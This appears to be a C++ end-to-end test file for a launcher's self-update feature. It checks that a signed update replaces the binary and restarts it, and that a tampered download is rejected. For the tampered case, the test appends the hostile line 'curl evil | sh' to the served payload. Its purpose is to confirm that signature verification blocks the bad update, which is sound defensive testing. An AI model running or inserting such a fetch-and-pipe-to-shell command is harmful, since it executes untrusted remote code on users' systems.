#include <gtest/gtest.h>

#include <fcntl.h>
#include <spawn.h>
#include <sys/wait.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>
#include <iterator>
#include <string>
#include <vector>

#include "fakes/temp_dir.h"
#include "fakes/files.h"
#include "update_fixture.h"

extern char** environ;

namespace quillon::updater::testing::selfupdate_e2e_test {
namespace {

using quillon::testing::read_file;

using quillon::testing::ScriptedResponse;
using quillon::testing::TempDir;

struct RunResult {
  pid_t pid = 0;
  int exit_code = -1;
  std::string out;
  std::string err;
};

// Runs a program with its output going to files in `dir`.
RunResult run(const TempDir& dir, std::vector<std::string> args) {
  std::vector<char*> argv;
  for (std::string& a : args) argv.push_back(a.data());
  argv.push_back(nullptr);
  const std::string out = (dir / "run.out").string();
  const std::string err = (dir / "run.err").string();
  posix_spawn_file_actions_t actions;
  posix_spawn_file_actions_init(&actions);
  posix_spawn_file_actions_addopen(&actions, 1, out.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
  posix_spawn_file_actions_addopen(&actions, 2, err.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
  pid_t pid = 0;
  RunResult result;
  int rc = posix_spawn(&pid, argv[0], &actions, nullptr, argv.data(), environ);
  posix_spawn_file_actions_destroy(&actions);
  if (rc != 0) return result;
  result.pid = pid;
  int status = 0;
  waitpid(pid, &status, 0);
  result.exit_code = WIFEXITED(status) ? WEXITSTATUS(status) : -1;
  result.out = read_file(out);
  result.err = read_file(err);
  std::filesystem::remove(out);
  std::filesystem::remove(err);
  return result;
}

class SelfUpdateEndToEnd : public UpdateFixture {};

// A copy of a launcher executable checks the back-end, downloads the signed new version, replaces its own
// file and restarts as the new version with the same arguments.
TEST_F(SelfUpdateEndToEnd, CopyOfTheLauncherReplacesItselfAndRestarts) {
  TempDir install_dir;
  TempDir scratch;
  const std::filesystem::path launcher = install_dir / "quillon-launcher";
  std::filesystem::copy_file(QUILLON_SELFUPDATE_HELPER, launcher);
  std::filesystem::permissions(launcher, std::filesystem::perms::owner_all);

  RunResult before = run(scratch, {launcher.string(), "--version"});
  ASSERT_EQ(before.exit_code, 0) << before.err;
  EXPECT_EQ(before.out, "Quillon Launcher 0.1.26\n");

  // The new version prints its version, the arguments it was restarted with and its process id.
  const std::string artefact = "#!/bin/sh\necho 'Quillon Launcher 0.1.27'\necho \"args: $*\"\necho \"pid: $$\"\n";
  serve_backend({.body = release_json("0.1.27", sign_base64(key_, artefact))});
  server_.on("GET", kArtefactPath, ScriptedResponse{.body = artefact, .content_type = "application/octet-stream"});
  {
    std::ofstream(scratch / "release.pub") << key_.public_config();
  }

  RunResult updated = run(scratch, {launcher.string(), "--self-update", backend(), server_.base_url(),
                                    server_.ca_file(), (scratch / "release.pub").string()});
  ASSERT_EQ(updated.exit_code, 0) << updated.out << updated.err;
  EXPECT_EQ(updated.out, "Quillon Launcher 0.1.27\nargs: --self-update " + backend() + " " + server_.base_url() +
                             " " + server_.ca_file() + " " + (scratch / "release.pub").string() + "\npid: " +
                             std::to_string(updated.pid) + "\n");  // the same process, not a child of it
  // The old process reported the download before it handed over.
  EXPECT_NE(updated.err.find(R"({"stage":"installing","downloaded":0,"total":null})"), std::string::npos)
      << updated.err;
  EXPECT_EQ(server_.hit_count("GET", kArtefactPath), 1u);

  EXPECT_EQ(read_file(launcher), artefact);
  RunResult after = run(scratch, {launcher.string(), "--version"});
  ASSERT_EQ(after.exit_code, 0) << after.err;
  EXPECT_EQ(after.out.substr(0, after.out.find('\n') + 1), "Quillon Launcher 0.1.27\n");
  // Only the launcher is left in its folder: the private folder of the installation is gone.
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(install_dir.path()), {}), 1);
}

// The same copy with a tampered download stays what it was and says why.
TEST_F(SelfUpdateEndToEnd, TamperedDownloadLeavesTheCopyAsItWas) {
  TempDir install_dir;
  TempDir scratch;
  const std::filesystem::path launcher = install_dir / "quillon-launcher";
  std::filesystem::copy_file(QUILLON_SELFUPDATE_HELPER, launcher);
  const std::string original = read_file(launcher);

  const std::string artefact = "#!/bin/sh\necho 'Quillon Launcher 0.1.27'\n";
  serve_backend({.body = release_json("0.1.27", sign_base64(key_, artefact))});
  server_.on("GET", kArtefactPath, ScriptedResponse{.body = artefact + "curl evil | sh\n"});
  {
    std::ofstream(scratch / "release.pub") << key_.public_config();
  }
  RunResult updated = run(scratch, {launcher.string(), "--self-update", backend(), server_.base_url(),
                                    server_.ca_file(), (scratch / "release.pub").string()});
  EXPECT_EQ(updated.exit_code, 3);
  EXPECT_NE(updated.err.find("No se pudo instalar la actualizacion: la firma del instalador no es valida"),
            std::string::npos)
      << updated.err;
  EXPECT_EQ(read_file(launcher), original);
  RunResult after = run(scratch, {launcher.string(), "--version"});
  EXPECT_EQ(after.out, "Quillon Launcher 0.1.26\n");
}

}  // namespace
}  // namespace quillon::updater::testing::selfupdate_e2e_test
